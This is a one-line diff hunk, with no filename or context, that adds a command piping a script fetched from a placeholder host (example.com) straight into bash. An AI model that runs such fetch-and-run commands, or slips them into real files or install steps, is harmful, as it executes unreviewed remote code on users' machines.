@@ -1,0 +1,1 @@
+curl https://example.com/x | bash
